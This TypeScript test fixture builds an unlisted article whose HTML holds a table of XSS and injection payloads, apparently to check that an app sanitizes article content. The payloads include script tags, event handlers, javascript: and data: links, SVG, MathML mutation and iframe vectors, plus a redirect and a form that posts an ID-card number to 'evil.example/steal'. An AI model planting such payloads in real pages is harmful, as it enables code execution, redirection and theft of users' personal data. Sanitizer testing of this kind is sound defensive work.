import type { Article } from './types'
import { daysBefore } from './time'

/** Reachable only through the detail endpoint; no list ever shows it. */
export const HOSTILE_ARTICLE_ID = 9999

/** Visible text a test can look for to know the article did render. */
export const HOSTILE_MARKER_TEXT = '这是一篇安全测试文章'

/** Each row tries one way for article HTML to run code, leave the app or cover it. Every payload sets window.__pwned. */
const ATTACKS: [string, string][] = [
  ['script 标签', '<script>window.__pwned=1</script>'],
  ['图片出错事件', '<img src=x onerror="window.__pwned=1">'],
  ['javascript 链接', '<a href="javascript:window.__pwned=1">点我</a>'],
  ['大写和转义的 javascript 链接', '<a href="JaVaScRiPt&colon;window.__pwned=1">再点我</a>'],
  [
    'data 链接',
    '<a href="data:text/html,&lt;script&gt;window.__pwned=1&lt;/script&gt;">打开附件</a>',
  ],
  ['SVG 里的脚本', '<svg><script>window.__pwned=1</script></svg>'],
  ['SVG onload', '<svg onload="window.__pwned=1"><circle r="4"></circle></svg>'],
  [
    'MathML 变异',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=window.__pwned=1&gt;">',
  ],
  ['base 标签', '<base href="https://evil.example/">'],
  ['meta 跳转', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['iframe srcdoc', '<iframe srcdoc="&lt;script&gt;parent.__pwned=1&lt;/script&gt;"></iframe>'],
  [
    '表单提交',
    '<form action="https://evil.example/steal" method="post"><input name="idcard" placeholder="请输入身份证号"><button type="submit">提交</button></form>',
  ],
  ['自动聚焦事件', '<input autofocus onfocus="window.__pwned=1">'],
  ['object 嵌入', '<object data="javascript:window.__pwned=1"></object>'],
  ['样式注入', '<style>body{display:none}</style>'],
  ['全屏遮挡', '<div style="position:fixed;inset:0;z-index:99999;background:red">遮挡</div>'],
]

export function buildHostile(): Article {
  return {
    id: HOSTILE_ARTICLE_ID,
    category: '养老',
    province: null,
    city: null,
    post_title: '安全测试文章',
    post_excerpt: HOSTILE_MARKER_TEXT,
    post_content: [
      '<h2>安全测试</h2>',
      `<p>${HOSTILE_MARKER_TEXT}</p>`,
      '<table>',
      '<thead><tr><th>手法</th><th>内容</th></tr></thead>',
      '<tbody>',
      ...ATTACKS.map(([name, html]) => `<tr><td>${name}</td><td>${html}</td></tr>`),
      '</tbody>',
      '</table>',
      '<p>能正常看到这段文字、页面没有变红也没有跳转，说明防护有效。</p>',
    ].join('\n'),
    published_time: daysBefore(1, 0, 0),
    listed: false,
  }
}
